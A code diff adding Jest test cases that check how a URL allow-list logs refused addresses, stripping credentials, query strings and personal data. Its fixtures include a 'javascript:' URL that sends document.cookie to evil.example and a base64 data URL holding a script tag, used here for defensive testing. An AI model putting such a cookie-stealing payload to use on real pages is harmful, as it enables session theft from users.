@@ -1,4 +1,5 @@
 import { Analytics } from '@/diagnostics/analytics';
+import { captureLogs } from '../../jest/capture';
 
 import { WHITELIST_URLS } from './constants';
 import { decodeStartUrl, isUrlAllowed, matchesAllowList } from './url-policy';
@@ -46,6 +47,29 @@ describe('the allow-list test', () => {
       requestUrl: 'https://good.example.evil.example',
       whitelistUrls: JSON.stringify(GOOD),
     });
+  });
+
+  it.each([
+    [
+      'https://user:pw@evil.example:8443/cb/%E7%99%BB?phone=13812345678&ticket=ST-1#frag',
+      'https://evil.example:8443/cb/%E7%99%BB',
+    ],
+    ['https://evil.example?next=%2Fmy', 'https://evil.example'],
+    ['zodudaridavav://auth/cb?code=864209', 'zodudaridavav://auth/cb'],
+    ['data:text/html;base64,PHNjcmlwdD4=', 'data:text/html'],
+    ['javascript:fetch("https://evil.example?c="+document.cookie)', 'javascript:'],
+    ['mailto:zhang.san@example.cn?subject=hi', 'mailto:z***@example.cn'],
+    ['/relative/path?phone=13812345678', '/relative/path'],
+  ])('logs the refused address %p as %p', (address, logged) => {
+    const logs = captureLogs();
+    try {
+      isUrlAllowed(address, GOOD, context);
+      expect(logs.lines()).toEqual([
+        `warning URL not allowed: ${logged} Whitelist: ["https://good.example/"]`,
+      ]);
+    } finally {
+      logs.stop();
+    }
   });
 
   it.each([
